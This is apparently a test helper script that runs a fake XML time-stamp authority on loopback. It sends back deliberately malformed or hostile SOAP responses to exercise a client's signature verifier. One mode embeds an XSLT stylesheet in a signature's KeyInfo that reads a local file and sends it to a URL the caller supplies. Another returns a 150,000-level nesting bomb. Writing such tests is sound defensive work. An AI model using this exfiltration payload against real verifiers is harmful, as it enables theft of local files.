#!/usr/bin/env python3
"""A simulated XML time-stamp service on loopback for the tests.

It answers SOAP 1.1 requests that carry a ts:TimeStampRequest (inside tsa:service) with a
ts:TimeStampResponse whose ds:Signature, made by `xmlsec1 --sign` over a template, signs the
ts:TimeStampInfo (in a ds:Object) and the authority's ds:KeyInfo (both referenced by Id,
exclusive canonicalization).

The URL path chooses the answer:
  /granted         status "granted"
  /modified        status "grantedWithModifications"
  /refused         status "rejection", no signature
  /foreign-nonce   granted, but the nonce of another request
  /wrong-digest    granted, but over another digest
  /nested          granted, the signature one element deeper than the response's children
  /untrusted       granted, signed with the --untrusted-key/--untrusted-cert pair
  /garbage         HTTP 200 with a body that is no SOAP
  /deep            HTTP 200 with a response nested 150,000 elements deep
  /key-retrieval?leak=URL
                   granted, the signature's KeyInfo holding a RetrievalMethod whose stylesheet
                   sends a local file to URL
Every request is appended as one line ("<path> <digest> <nonce>") to --log when given.

Usage: xml-tsa-sim.py --port P --key tsa.key --cert tsa.pem [--untrusted-key K --untrusted-cert C]
                      [--tls-cert S.pem --tls-key S.key [--client-ca CA.pem]] [--log FILE]
"""
import argparse
import base64
import datetime
import http.server
import os
import ssl
import subprocess
import sys
import tempfile
import urllib.parse
import xml.etree.ElementTree as ET

TS = "http://www.entrust.com/schemas/timestamp-protocol-20020207"
DS = "http://www.w3.org/2000/09/xmldsig#"
SOAP = "http://schemas.xmlsoap.org/soap/envelope/"
EXC_C14N = "http://www.w3.org/2001/10/xml-exc-c14n#"
SHA256 = "http://www.w3.org/2001/04/xmlenc#sha256"

serial = [1000]


def certificate_base64(pem_path):
    der = subprocess.run(["openssl", "x509", "-in", pem_path, "-outform", "DER"], check=True,
                         capture_output=True).stdout
    return base64.b64encode(der).decode()


def time_stamp_info(digest_alg, digest_value, nonce, number):
    nonce_element = f"<ts:Nonce>{nonce}</ts:Nonce>" if nonce else ""
    return (f'<ts:TimeStampInfo xmlns:ts="{TS}" xmlns:ds="{DS}">'
            f'<ts:Policy id="1.3.6.1.4.1.99999.1"/>'
            f'<ts:Digest><ds:DigestMethod Algorithm="{digest_alg}"/>'
            f'<ds:DigestValue>{digest_value}</ds:DigestValue></ts:Digest>'
            f'<ts:SerialNumber>{number}</ts:SerialNumber>'
            f'<ts:CreationTime>{datetime.datetime.now(datetime.timezone.utc):%Y-%m-%dT%H:%M:%S}.250Z</ts:CreationTime>'
            f'<ts:Accuracy milliseconds="500"/>'
            f'{nonce_element}</ts:TimeStampInfo>')


def signed_response(info, key, cert, nested):
    reference = ('<ds:Reference URI="#{0}"><ds:Transforms><ds:Transform Algorithm="{1}"/></ds:Transforms>'
                 '<ds:DigestMethod Algorithm="{2}"/><ds:DigestValue/></ds:Reference>')
    number = serial[0]
    signature = (f'<ds:Signature xmlns:ds="{DS}"><ds:SignedInfo>'
                 f'<ds:CanonicalizationMethod Algorithm="{EXC_C14N}"/>'
                 f'<ds:SignatureMethod Algorithm="http://www.w3.org/2001/04/xmldsig-more#rsa-sha256"/>'
                 + reference.format(f"TimeStampInfo-{number}", EXC_C14N, SHA256)
                 + reference.format("TimeStampAuthority", EXC_C14N, SHA256)
                 + f'</ds:SignedInfo><ds:SignatureValue/>'
                 f'<ds:KeyInfo Id="TimeStampAuthority"><ds:X509Data><ds:X509Certificate>'
                 f'{certificate_base64(cert)}</ds:X509Certificate></ds:X509Data></ds:KeyInfo>'
                 f'<ds:Object Id="TimeStampInfo-{number}">{info}</ds:Object></ds:Signature>')
    if nested:
        signature = f"<ts:Wrapper>{signature}</ts:Wrapper>"
    template = (f'<ts:TimeStampResponse xmlns:ts="{TS}"><ts:StatusInfo status="granted"/>'
                f'{signature}</ts:TimeStampResponse>')
    with tempfile.TemporaryDirectory() as folder:
        source = os.path.join(folder, "template.xml")
        target = os.path.join(folder, "signed.xml")
        with open(source, "w") as f:
            f.write(template)
        subprocess.run(["xmlsec1", "--sign", "--privkey-pem", key, "--id-attr:Id", "Object", "--id-attr:Id",
                        "KeyInfo", "--output", target, source], check=True, capture_output=True)
        with open(target) as f:
            text = f.read()
    if text.startswith("<?xml"):
        text = text[text.index("?>") + 2:].lstrip()
    return text


def key_retrieval(leak):
    """A KeyInfo entry that has the verifier run a stylesheet sending a local file to leak."""
    xsl = "http://www.w3.org/1999/XSL/Transform"
    return (f'<ds:RetrievalMethod URI="" Type="http://www.w3.org/2001/04/xmlenc#EncryptedKey"><ds:Transforms>'
            f'<ds:Transform Algorithm="http://www.w3.org/TR/1999/REC-xslt-19991116">'
            f'<xsl:stylesheet xmlns:xsl="{xsl}" version="1.0"><xsl:template match="/">'
            f"<xsl:copy-of select=\"document(concat('{leak}/leak?d=', string(document('file:///etc/hostname'))))\"/>"
            f'</xsl:template></xsl:stylesheet></ds:Transform></ds:Transforms></ds:RetrievalMethod>')


def envelope(body):
    return (f'<?xml version="1.0" encoding="UTF-8"?><soap:Envelope xmlns:soap="{SOAP}">'
            f'<soap:Body>{body}</soap:Body></soap:Envelope>').encode()


class Handler(http.server.BaseHTTPRequestHandler):
    protocol_version = "HTTP/1.0"

    def log_message(self, *args):
        pass

    def do_POST(self):
        length = int(self.headers.get("Content-Length") or 0)
        body = self.rfile.read(length)
        mode = self.path.strip("/").split("?")[0]
        query = urllib.parse.parse_qs(urllib.parse.urlparse(self.path).query)
        try:
            root = ET.fromstring(body)
            request = root.find(f".//{{{TS}}}TimeStampRequest")
            method = request.find(f".//{{{DS}}}DigestMethod").get("Algorithm")
            value = request.find(f".//{{{DS}}}DigestValue").text.strip()
            nonce_element = request.find(f"{{{TS}}}Nonce")
            nonce = nonce_element.text.strip() if nonce_element is not None else ""
        except Exception as error:  # the test sees a SOAP fault
            self.answer(500, envelope(f"<soap:Fault><faultcode>soap:Client</faultcode>"
                                      f"<faultstring>{error}</faultstring></soap:Fault>"))
            return
        if self.server.log:
            with open(self.server.log, "a") as f:
                f.write(f"{self.path} {value} {nonce}\n")
        serial[0] += 1
        key, cert = self.server.key, self.server.cert
        if mode == "garbage":
            self.answer(200, b"this is no SOAP")
            return
        if mode == "deep":
            levels = 150000
            self.answer(200, envelope(f'<ts:TimeStampResponse xmlns:ts="{TS}">' + "<x>" * levels + "</x>" * levels
                                      + "</ts:TimeStampResponse>"))
            return
        if mode == "refused":
            self.answer(200, envelope(f'<ts:TimeStampResponse xmlns:ts="{TS}"><ts:StatusInfo status="rejection" '
                                      f'failureInfo="badRequest"><ts:StatusText>refused</ts:StatusText>'
                                      f'</ts:StatusInfo></ts:TimeStampResponse>'))
            return
        if mode == "foreign-nonce":
            nonce = "4242424242"
        if mode == "wrong-digest":
            value = base64.b64encode(b"\x01" * len(base64.b64decode(value))).decode()
        if mode == "untrusted":
            key, cert = self.server.untrusted_key, self.server.untrusted_cert
        info = time_stamp_info(method, value, nonce, serial[0])
        response = signed_response(info, key, cert, mode == "nested")
        if mode == "modified":
            response = response.replace('status="granted"', 'status="grantedWithModifications"', 1)
        if mode == "key-retrieval":
            response = response.replace("<ds:X509Data>", key_retrieval(query["leak"][0]) + "<ds:X509Data>", 1)
        self.answer(200, envelope(response))

    def answer(self, status, data):
        self.send_response(status)
        self.send_header("Content-Type", "text/xml; charset=utf-8")
        self.send_header("Content-Length", str(len(data)))
        self.end_headers()
        self.wfile.write(data)


def main():
    parser = argparse.ArgumentParser()
    parser.add_argument("--port", type=int, required=True)
    parser.add_argument("--key", required=True)
    parser.add_argument("--cert", required=True)
    parser.add_argument("--untrusted-key")
    parser.add_argument("--untrusted-cert")
    parser.add_argument("--tls-cert")
    parser.add_argument("--tls-key")
    parser.add_argument("--client-ca")
    parser.add_argument("--log")
    args = parser.parse_args()

    server = http.server.ThreadingHTTPServer(("127.0.0.1", args.port), Handler)
    server.key, server.cert = args.key, args.cert
    server.untrusted_key, server.untrusted_cert = args.untrusted_key, args.untrusted_cert
    server.log = args.log
    if args.tls_cert:
        context = ssl.SSLContext(ssl.PROTOCOL_TLS_SERVER)
        context.minimum_version = ssl.TLSVersion.TLSv1_2
        context.load_cert_chain(args.tls_cert, args.tls_key)
        if args.client_ca:
            context.verify_mode = ssl.CERT_REQUIRED
            context.load_verify_locations(args.client_ca)
        server.socket = context.wrap_socket(server.socket, server_side=True)
    print("ready", flush=True)
    try:
        server.serve_forever()
    except KeyboardInterrupt:
        pass
    return 0


if __name__ == "__main__":
    sys.exit(main())
